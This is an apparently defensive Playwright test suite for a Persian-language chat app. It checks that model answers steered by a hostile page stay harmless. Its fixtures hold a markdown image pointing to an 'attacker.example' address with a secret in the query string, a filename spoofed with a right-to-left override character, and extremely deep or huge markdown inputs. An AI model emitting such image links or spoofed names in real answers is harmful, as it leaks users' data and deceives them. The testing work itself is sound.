// Answers a hostile page could steer a model into writing, or that are simply huge: they never
// blank the app (now or when the conversation is opened again), every character stays
// reachable, pictures on other hosts are not fetched unasked, and bidirectional controls cannot
// reorder what is around them.
import type { Page, Request } from '@playwright/test';
import { DEMO, expect, injectFault, signIn, STANDIN_URL, test } from './fixtures';
import { seedConversation } from './thread-kit';
import { ask, assistantBubbles, composer, lastAnswer, paceStreams, stopButton, thread, toTop, userBubbles } from './chat-kit';
import { copied, recordShareAndClipboard } from './account-kit';
import { tokenFor } from './auth-kit';
import { frames } from './wait-kit';

interface Part {
  text: string;
  times?: number;
}

/** Seeds a conversation of the demo account holding a question and the given answer. */
const seed = (title: string, answer: Part[], question = 'پرسش'): Promise<string> =>
  seedConversation(title, [
    { role: 'user', text: question },
    { role: 'assistant', parts: answer },
  ]);

const whole = (parts: Part[]) => parts.map((p) => p.text.repeat(p.times ?? 1)).join('');
const nestedList = (depth: number) => Array.from({ length: depth }, (_, i) => `${'  '.repeat(i)}- مورد`).join('\n');

/** The hostile answers, as parts the stand-in repeats (a 4-million-letter word does not travel as JSON). */
const HOSTILE: { name: string; parts: Part[]; shows: string }[] = [
  { name: 'a list nested 1,000 deep', parts: [{ text: nestedList(1_000) }], shows: 'مورد' },
  { name: 'a quote nested 3,000 deep', parts: [{ text: '>', times: 3_000 }, { text: ' نقل قول عمیق' }], shows: 'نقل قول عمیق' },
  { name: 'one word of 4 million letters', parts: [{ text: 'آ' }, { text: 'a', times: 4_000_000 }], shows: 'آaaaa' },
  {
    name: 'a code block of 60,000 lines',
    parts: [{ text: '```js\n' }, { text: 'const line = "کد";\n', times: 60_000 }, { text: '```\n\nپایان پاسخ' }],
    shows: 'پایان پاسخ',
  },
];

/** Opens a conversation by its address and waits for its thread. */
async function open(page: Page, id: string): Promise<void> {
  await page.goto(`/chat/${id}`);
  await expect(composer(page)).toBeVisible();
}

test.describe('hostile answers', () => {
  test.setTimeout(120_000);

  test('each shows, can be copied whole, and its conversation reopens and can be deleted', async ({ page }) => {
    await recordShareAndClipboard(page);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await signIn(page);
    for (const { name, parts, shows } of HOSTILE) {
      const id = await seed(name, parts);
      // opened, then opened again from elsewhere: the thread is there both times
      for (let round = 0; round < 2; round++) {
        await open(page, id);
        await expect(lastAnswer(page).getByText(shows).first(), name).toBeVisible({ timeout: 20_000 });
        await expect(thread(page).locator('.veyra-app-bar-title-text')).toHaveText(name);
        if (round === 0) await page.goto('/chat');
      }
      await lastAnswer(page).getByRole('button', { name: 'کپی', exact: true }).click();
      await expect.poll(async () => (await copied(page)).at(-1)?.length, { message: name }).toBe(whole(parts).length);
      expect((await copied(page)).at(-1) === whole(parts), name).toBe(true);
    }
    // a long code block shows its first lines; the rest is one tap away, and copied whole
    // (once the answer is all read in: a reopened huge answer is read in steps)
    await expect(lastAnswer(page).getByText('پایان پاسخ')).toBeVisible({ timeout: 20_000 });
    const more = lastAnswer(page).getByRole('button', { name: /^نمایش ادامه کد/ });
    await expect(more).toBeVisible();
    const shownBefore = await lastAnswer(page).locator('pre').innerText();
    await more.click();
    await expect.poll(async () => (await lastAnswer(page).locator('pre').innerText()).length).toBeGreaterThan(shownBefore.length);
    await lastAnswer(page).getByRole('button', { name: 'کپی بلوک' }).click();
    await expect.poll(async () => (await copied(page)).at(-1)).toBe('const line = "کد";\n'.repeat(60_000));

    // the last one's conversation is deleted from its own thread (sent once its undo notice ends)
    const deleted = page.waitForResponse((r) => r.request().method() === 'DELETE' && /\/conversations\/[^/]+$/.test(r.url()), { timeout: 20_000 });
    await thread(page).getByRole('button', { name: 'این گفتگو', exact: true }).click();
    await page.getByText('حذف گفتگو', { exact: true }).click();
    const confirm = page.locator('ion-alert');
    if (await confirm.isVisible().catch(() => false)) await confirm.getByRole('button', { name: /حذف/ }).click();
    await expect(page).toHaveURL(/\/chat$/);
    expect((await deleted).ok()).toBe(true);
    const list = await fetch(`${STANDIN_URL}/api/v1/conversations`, {
      headers: { authorization: `Bearer ${await tokenFor(DEMO.email)}` },
    });
    const titles = ((await list.json()) as { conversations: { title: string }[] }).conversations.map((c) => c.title);
    expect(titles).not.toContain(HOSTILE.at(-1)?.name);
    expect(errors).toEqual([]);
  });

  test('deeply nested answers stream in without blanking the thread', async ({ page }) => {
    const tokens = [nestedList(1_000), '\n\n', `${'>'.repeat(3_000)} نقل عمیق`, '\n\n', 'invoice\u202Egnp.exe\n\n'];
    await injectFault({
      method: 'POST',
      path: '/conversations/*',
      rawPrefix: tokens.map((text) => `event: token\ndata: ${JSON.stringify({ text })}\n\n`).join(''),
    });
    await signIn(page);
    // the rest of the answer comes slowly: what the hostile part drew is looked at while it streams
    await paceStreams(page, 400);
    await ask(page, 'یک پاسخ کوتاه بده');
    const answer = lastAnswer(page);
    await expect(answer.getByText('نقل عمیق').first()).toBeVisible();
    await expect(answer).toContainText('invoicegnp.exe');
    expect(await answer.textContent()).not.toContain('\u202E');
    // the thread goes on: the answer can be stopped and stays as it was drawn
    await stopButton(page).click();
    await expect(stopButton(page)).toHaveCount(0);
    await expect(answer).toContainText('invoicegnp.exe');
    await expect(thread(page).getByRole('button', { name: 'منو' })).toBeVisible();
    // the thread followed the answer (it is at its end); its question is still there above it
    await toTop(page);
    await expect(userBubbles(page).filter({ hasText: 'یک پاسخ کوتاه بده' })).toBeVisible();
  });

  test('a picture on another host is not fetched until tapped', async ({ browser }) => {
    // Without the page's CSP: only the app's own rule holds the picture back.
    const context = await browser.newContext({ bypassCSP: true });
    const page = await context.newPage();
    const outside: string[] = [];
    const onRequest = (r: Request) => {
      if (/attacker\.example|images\.other\.example/.test(r.url())) outside.push(r.url());
    };
    page.on('request', onRequest);
    await page.route(/attacker\.example|images\.other\.example/, (route) =>
      route.fulfill({ status: 200, contentType: 'image/png', body: PNG }),
    );
    await signIn(page);
    const id = await seed('تصویر بیرونی', [{ text: 'نتیجه:\n\n![نمودار](https://attacker.example/leak.png?q=secret)\n\nپایان' }]);
    const bare = await seed('فقط نشانی', [{ text: 'https://images.other.example/cat.png' }]);
    await open(page, id);
    const placeholder = lastAnswer(page).getByRole('button', { name: /^تصویر از attacker\.example/ });
    await expect(placeholder).toBeVisible();
    // drawn, and nothing on the page points at the other host
    await frames(page);
    await expect(lastAnswer(page).locator('img[src*="attacker.example"]')).toHaveCount(0);
    expect(outside).toEqual([]);

    await placeholder.click();
    await expect(lastAnswer(page).getByRole('button', { name: 'نمایش تصویر: نمودار' })).toBeVisible();
    expect(outside).toEqual(['https://attacker.example/leak.png?q=secret']);

    // an answer that is only such an address: its placeholder and the address, nothing fetched
    await open(page, bare);
    await expect(lastAnswer(page).getByRole('button', { name: /^تصویر از images\.other\.example/ })).toBeVisible();
    await expect(lastAnswer(page).getByText('https://images.other.example/cat.png')).toBeVisible();
    await expect(lastAnswer(page).getByRole('button', { name: 'کپی', exact: true })).toBeEnabled();
    expect(outside).toHaveLength(1);
    await context.close();
  });

  test('the built page lets pictures come only from the app and the service', async ({ page }) => {
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const imgSrc = policy?.split(';').find((d) => d.trim().startsWith('img-src')) ?? '';
    expect(imgSrc).not.toMatch(/https:(\s|$)/);
    expect(policy).toMatch(/connect-src [^;]*blob:/);
  });

  test('a local picture is previewed from its own bytes, not fetched again from the service', async ({ page }) => {
    const uploads: string[] = [];
    page.on('request', (r) => {
      if (r.method() === 'GET' && /\/api\/v1\/uploads\//.test(r.url())) uploads.push(r.url());
    });
    const blocked: string[] = [];
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) blocked.push(m.text());
    });
    await signIn(page);
    await thread(page).getByRole('button', { name: 'پیوست فایل یا تصویر' }).click();
    const chooser = page.waitForEvent('filechooser');
    await page.locator('ion-action-sheet').getByRole('button', { name: 'تصویر از گالری' }).click();
    await (await chooser).setFiles({ name: 'نمودار.png', mimeType: 'image/png', buffer: BIG_PNG });
    const pending = thread(page).locator('.veyra-thumb-img').first();
    await expect(pending).toHaveAttribute('src', /^blob:/);
    await composer(page).fill('این تصویر چیست؟');
    await thread(page).getByRole('button', { name: 'ارسال', exact: true }).click();
    const sent = thread(page).locator('.veyra-msg-row.is-user .veyra-thumb-img').last();
    await expect(sent).toHaveAttribute('src', /^blob:/);
    await expect.poll(() => sent.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
    expect(blocked).toEqual([]);
    // the service's copy is fetched only for the answer's own thumbnail of it (its asset marker)
    await expect(assistantBubbles(page).last().locator('.veyra-thumb-img')).toHaveCount(1);
    expect(uploads.length).toBeLessThanOrEqual(1);
  });

  test('override characters cannot reorder a title, an answer or a question', async ({ page }) => {
    await recordShareAndClipboard(page);
    const name = 'invoice\u202Egnp.exe';
    const id = await seed(name, [{ text: `فایل ${name} را باز نکنید` }], `این فایل چیست؟ ${name}`);
    await signIn(page);
    await open(page, id);
    await expect(thread(page).locator('.veyra-app-bar-title-text')).toHaveText('invoicegnp.exe');
    await expect(lastAnswer(page)).toContainText('فایل invoicegnp.exe را باز نکنید');
    await expect(thread(page).locator('.veyra-msg-row.is-user')).toContainText('invoicegnp.exe');
    const shown = await thread(page).evaluate((el) => el.textContent ?? '');
    expect(shown).not.toMatch(/[\u202a-\u202e\u2066-\u2069]/);
    // copy keeps the text as it was written
    await assistantBubbles(page).last().getByRole('button', { name: 'کپی', exact: true }).click();
    await expect.poll(async () => (await copied(page)).at(-1)).toBe(`فایل ${name} را باز نکنید`);
    // and the history row
    await page.goto('/chat/history');
    const rowTitle = page.locator('.veyra-history-title', { hasText: 'invoicegnp.exe' });
    await expect(rowTitle).toHaveText('invoicegnp.exe');
  });
});

/** An 8×8 PNG. */
const BIG_PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEUlEQVR4nGM4o6SEFTEMLQkAvM5EAT6yk8sAAAAASUVORK5CYII=',
  'base64',
);

/** A 1×1 PNG. */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);
